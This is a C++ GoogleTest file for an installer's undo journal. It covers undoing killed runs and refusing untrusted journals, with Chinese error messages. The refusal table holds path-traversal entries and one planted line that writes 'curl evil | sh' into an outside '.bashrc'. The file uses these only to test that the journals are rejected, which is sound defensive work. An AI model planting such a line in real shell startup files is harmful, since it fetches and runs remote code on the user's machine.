#include "install/install_journal.h"

#include <gtest/gtest.h>

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <functional>
#include <string>
#include <vector>

#include "platform/atomic_file.h"
#include "platform/paths.h"
#include "platform/errors.h"
#include "platform/file_system.h"
#include "platform/folder_handle.h"
#include "support/recording_desktop.h"
#include "support/test_support.h"
#include "support/tree_snapshot.h"

namespace zar {
namespace {

using testing::TRecordingDesktop;

class InstallJournalTest : public ::testing::Test {
 protected:
  std::string In(const std::string& name) const { return dir_ + "/" + name; }

  testing::TTempDir root_;
  std::string dir_ = root_.Str();
  TRecordingDesktop desktop_;
};

// Names with the journal's own separators, a file replaced, a folder made, a desktop
// change with bytes of every kind: the undo puts all of it back, newest first.
TEST_F(InstallJournalTest, UndoPutsBackWhatItNamesEvenWithOddNames) {
  // A backslash separates levels, as in a package's paths: its escape is exercised by the
  // desktop change's content.
  const std::string odd = In("tab\there\nline");
  WriteFileAtomic(In("kept.txt"), "old");
  const testing::TTreeSnapshot before = testing::SnapshotTree(dir_);
  const TDesktopChange change{TDesktopChange::TKind::File, "menu\tfolder/a.desktop", true, std::string("\0\t\n\\", 4),
                              true};
  {
    TInstallJournal journal(dir_);
    journal.FolderMade(In("new"));
    journal.FileCreated(odd);
    journal.FileCreated(In("new/b.txt"));
    journal.FileReplaced(In("kept.txt"), In(".zar-00000000-1.old"));
    journal.FileCreated(In("never-written.txt"));  // noted, never made: nothing to do
    journal.Flush();
    ASSERT_TRUE(ForceDirectories(In("new")));
    WriteFileAtomic(odd, "x");
    WriteFileAtomic(In("new/b.txt"), "b");
    WriteFileAtomic(In("new/.zar-1234abcd.tmp"), "a writer's leftover");
    ASSERT_TRUE(RenamePath(In("kept.txt"), In(".zar-00000000-1.old")));
    WriteFileAtomic(In("kept.txt"), "new");
    journal.DesktopChanged(change);
    // The journal outlives a run that is killed here: the object goes without undoing.
  }
  ASSERT_TRUE(TInstallJournal::LeftIn(dir_));
  EXPECT_TRUE(TInstallJournal(dir_).UndoLeftover(desktop_));
  EXPECT_EQ(testing::TreeChanges(before, testing::SnapshotTree(dir_)), std::vector<std::string>{});
  EXPECT_EQ(desktop_.Undone, std::vector<TDesktopChange>{change});
  EXPECT_FALSE(TInstallJournal::LeftIn(dir_));
}

TEST_F(InstallJournalTest, CommittedRunKeepsItsFilesAndDropsTheOldOnes) {
  WriteFileAtomic(In("kept.txt"), "old");
  TInstallJournal journal(dir_);
  journal.FileReplaced(In("kept.txt"), In(".zar-00000000-1.old"));
  journal.FileCreated(In("a.txt"));
  journal.Flush();
  ASSERT_TRUE(RenamePath(In("kept.txt"), In(".zar-00000000-1.old")));
  WriteFileAtomic(In("kept.txt"), "new");
  WriteFileAtomic(In("a.txt"), "a");
  journal.Commit();
  EXPECT_EQ(testing::FilesUnder(dir_), (std::vector<std::string>{"a.txt", "kept.txt"}));
  EXPECT_EQ(ReadFileBytes(In("kept.txt")), "new");
  EXPECT_TRUE(journal.Undo(desktop_)) << "nothing is left to undo";
}

// More notes than wait in memory, and than one piece of the file that the undo reads back:
// those written early are on the disk with the rest once flushed, and undone alike, by the
// run itself or by the next one after a kill; stopped before the flush, nothing was begun
// and no journal stays.
TEST_F(InstallJournalTest, ManyNotesAreUndoneWhetherFlushedOrNot) {
  constexpr int kFiles = 3000;  // far more notes than wait in memory
  const auto name = [](int i) { return "f" + std::to_string(i) + std::string(40, 'n') + ".txt"; };
  enum class TEnd { Undone, Killed, StoppedBeforeTheFlush };
  for (const TEnd end : {TEnd::Undone, TEnd::Killed, TEnd::StoppedBeforeTheFlush}) {
    SCOPED_TRACE(static_cast<int>(end));
    {
      TInstallJournal journal(dir_);
      for (int i = 0; i < kFiles; ++i) journal.FileCreated(In(name(i)));
      if (end != TEnd::StoppedBeforeTheFlush) {
        journal.Flush();
        for (int i = 0; i < kFiles; i += 7) WriteFileAtomic(In(name(i)), "x");
      }
      EXPECT_EQ(journal.Started(), end != TEnd::StoppedBeforeTheFlush);
      if (end != TEnd::Killed) {
        EXPECT_TRUE(journal.Undo(desktop_));
      }
    }
    if (end == TEnd::Killed) {
      EXPECT_TRUE(TInstallJournal(dir_).UndoLeftover(desktop_));
    }
    EXPECT_EQ(testing::FilesUnder(dir_), std::vector<std::string>{});
    EXPECT_FALSE(TInstallJournal::LeftIn(dir_));
  }
}

TEST_F(InstallJournalTest, RunThatChangedNothingHasNoJournal) {
  TInstallJournal journal(dir_);
  EXPECT_FALSE(journal.Started());
  EXPECT_TRUE(journal.Undo(desktop_));
  EXPECT_EQ(testing::FilesUnder(dir_), std::vector<std::string>{});
}

// The same folder under another spelling: the journal names it by its identity and its
// paths relative to it, so the next run undoes it whichever spelling it is given.
TEST_F(InstallJournalTest, KilledRunIsUndoneUnderAnotherSpellingOfTheFolder) {
  const std::string app = In("app");
  ASSERT_TRUE(ForceDirectories(app));
  ASSERT_EQ(::symlink(app.c_str(), In("link").c_str()), 0);
  for (const auto& [label, spelling] : {std::pair<std::string, std::string>{"through a link", In("link")},
                                        {"doubled slashes", dir_ + "//app/"}}) {
    SCOPED_TRACE(label);
    WriteFileAtomic(app + "/a.txt", "the user's edit");
    const testing::TTreeSnapshot before = testing::SnapshotTree(dir_);
    {
      TInstallJournal journal(spelling);
      const std::string folder = JoinPath(WithoutTrailingDelim(spelling), "");
      journal.FileReplaced(folder + "a.txt", folder + ".zar-0000abcd-1.old");
      journal.FolderMade(folder + "new");
      journal.FileCreated(folder + "new/b.txt");
      journal.Flush();
      ASSERT_TRUE(RenamePath(app + "/a.txt", app + "/.zar-0000abcd-1.old"));
      WriteFileAtomic(app + "/a.txt", "the package's");
      ASSERT_TRUE(ForceDirectories(app + "/new"));
      WriteFileAtomic(app + "/new/b.txt", "b");
    }
    EXPECT_TRUE(TInstallJournal(app).UndoLeftover(desktop_));
    EXPECT_EQ(testing::TreeChanges(before, testing::SnapshotTree(dir_)), std::vector<std::string>{});
    EXPECT_FALSE(TInstallJournal::LeftIn(app));
  }
}

// A journal that another user planted in a folder the victim installs into later, one
// damaged, or one of another folder: refused with its reason before anything changes.
struct TUntrusted {
  const char* Label;
  // The journal's lines after its first; "@outside" stands for a folder beside the
  // install directory, "@header" for the first line a run into it writes.
  std::string Lines;
  // The reason the refusal names; "@outside" as above.
  std::string Reason;
  // Changes the journal or the folder after it was written; false when the case cannot be
  // set up here.
  std::function<bool(const std::string& journal, const std::string& app)> Arrange = {};
  bool DesktopPlacesOwned = true;
};

class UntrustedJournalTable : public InstallJournalTest, public ::testing::WithParamInterface<TUntrusted> {};

std::string Replaced(std::string text, const std::string& mark, const std::string& by) {
  for (size_t at = text.find(mark); at != std::string::npos; at = text.find(mark, at + by.size()))
    text.replace(at, mark.size(), by);
  return text;
}

TEST_P(UntrustedJournalTable, ChangesNothing) {
  const std::string app = In("app");
  const std::string outside = In("outside");
  ASSERT_TRUE(ForceDirectories(app) && ForceDirectories(outside));
  WriteFileAtomic(app + "/a.txt", "the user's");
  WriteFileAtomic(outside + "/victim.txt", "someone else's");
  const TFolderHandle::TIdentity identity = TFolderHandle::Open(app).Identity();
  const std::string header =
      "J\t2\t" + std::to_string(identity.Volume) + "\t" + std::to_string(identity.Index) + "\n";
  // A line the undo would act on, were the journal trusted: a.txt would go.
  const std::string lines = Replaced(Replaced("F\ta.txt\n" + GetParam().Lines, "@outside", outside), "@header", header);
  const std::string journal = TInstallJournal::PathIn(app);
  {
    const TFileHandle file(::open(journal.c_str(), O_WRONLY | O_CREAT | O_EXCL, 0600));
    ASSERT_TRUE(file.Valid());
    ASSERT_EQ(::write(static_cast<int>(file.Get()), header.data(), header.size()), static_cast<ssize_t>(header.size()));
    ASSERT_EQ(::write(static_cast<int>(file.Get()), lines.data(), lines.size()), static_cast<ssize_t>(lines.size()));
  }
  if (GetParam().Arrange && !GetParam().Arrange(journal, app)) GTEST_SKIP() << "needs the rights of root";
  desktop_.PlacesOwned = GetParam().DesktopPlacesOwned;
  const testing::TTreeSnapshot before = testing::SnapshotTree(dir_);

  TInstallJournal leftover(app);
  ASSERT_TRUE(leftover.LeftoverFound());
  try {
    leftover.UndoLeftover(desktop_);
    ADD_FAILURE() << "the journal was trusted";
  } catch (const Exception& error) {
    EXPECT_EQ(std::string(error.what()), "安装目录中的撤销记录不可信，未做任何更改：" + journal + "：" +
                                             Replaced(GetParam().Reason, "@outside", outside));
  }
  EXPECT_EQ(testing::TreeChanges(before, testing::SnapshotTree(dir_)), std::vector<std::string>{});
  EXPECT_EQ(desktop_.Undone, std::vector<TDesktopChange>{});
}

bool Chmod(const std::string& path, mode_t mode) { return ::chmod(path.c_str(), mode) == 0; }
// Another user's: only root may give a file away.
bool GiveAway(const std::string& path) { return ::geteuid() == 0 && ::lchown(path.c_str(), 4242, 4242) == 0; }

const TUntrusted kUntrusted[] = {
    {"path_up_and_out", "F\t../outside/victim.txt\n", "第3行路径不安全：\"../outside/victim.txt\""},
    {"absolute_path", "D\t@outside\n", "第3行路径不安全：\"@outside\""},
    {"empty_level", "F\tsub//victim.txt\n", "第3行路径不安全：\"sub//victim.txt\""},
    {"dot_level", "D\t./sub\n", "第3行路径不安全：\"./sub\""},
    {"the_journal_itself", "F\t.zar-install.journal\n", "第3行路径不安全：\".zar-install.journal\""},
    {"scratch_folder", "D\t.zar-lock\n", "第3行路径不安全：\".zar-lock\""},
    {"aside_in_another_folder", "R\ta.txt\t../outside/victim.txt\n",
     "第3行旧文件的暂存名不是本程序的：\"../outside/victim.txt\""},
    {"aside_an_ordinary_file", "R\ta.txt\tvictim.txt\n", "第3行旧文件的暂存名不是本程序的：\"victim.txt\""},
    {"committed_with_a_foreign_aside", "R\ta.txt\t@outside/victim.txt\nC\n",
     "第3行旧文件的暂存名不是本程序的：\"@outside/victim.txt\""},
    {"desktop_change_elsewhere", "X\tfile\t@outside/.bashrc\t1\t0\tcurl evil | sh\n",
     "第3行桌面更改不在本程序写入的位置：\"@outside/.bashrc\"", {}, false},
    {"damaged_desktop_change", "X\tlink\t@outside/victim.txt\t0\t0\t\n", "第3行无法识别"},
    {"unknown_line", "Q\ta.txt\n", "第3行无法识别"},
    {"second_first_line", "@header", "第3行无法识别"},
    {"line_too_long", "F\t" + std::string(9 << 20, 'a') + "\n", "第3行过长"},
    {"no_first_line", "", "第一行不是撤销记录的开头",
     [](const std::string& journal, const std::string&) {
       WriteFileAtomic(journal, "F\ta.txt\n");
       return Chmod(journal, 0600);
     }},
    {"another_format", "", "格式版本不符",
     [](const std::string& journal, const std::string&) {
       const std::string text = ReadFileBytes(journal);
       WriteFileAtomic(journal, "J\t1" + text.substr(3));
       return Chmod(journal, 0600);
     }},
    {"another_folder", "", "它记录的是另一个文件夹",
     [](const std::string& journal, const std::string&) {
       // Copied from elsewhere: the first line names the folder it was written in.
       const std::string text = ReadFileBytes(journal);
       const size_t tab = text.rfind('\t', text.find('\n'));
       WriteFileAtomic(journal, text.substr(0, tab) + "\t1" + text.substr(text.find('\n')));
       return Chmod(journal, 0600);
     }},
    {"writable_by_the_group", "", "其他用户也可以写入它",
     [](const std::string& journal, const std::string&) { return Chmod(journal, 0620); }},
    {"folder_writable_by_everyone", "", "其他用户也可以写入安装目录",
     [](const std::string&, const std::string& app) { return Chmod(app, 0777); }},
    {"another_users", "", "它属于另一个用户",
     [](const std::string& journal, const std::string&) { return GiveAway(journal); }},
    {"folder_of_another_user", "", "安装目录属于另一个用户",
     [](const std::string&, const std::string& app) { return GiveAway(app); }},
    {"a_link", "", "它是链接或特殊文件",
     [](const std::string& journal, const std::string& app) {
       return RenamePath(journal, app + "/../real.journal") && ::symlink("../real.journal", journal.c_str()) == 0;
     }},
    {"a_second_name", "", "它有多个名称（硬链接）",
     [](const std::string& journal, const std::string& app) {
       return ::link(journal.c_str(), (app + "/../second.journal").c_str()) == 0;
     }},
};

INSTANTIATE_TEST_SUITE_P(Journals, UntrustedJournalTable, ::testing::ValuesIn(kUntrusted),
                         [](const auto& info) { return std::string(info.param.Label); });

}  // namespace
}  // namespace zar
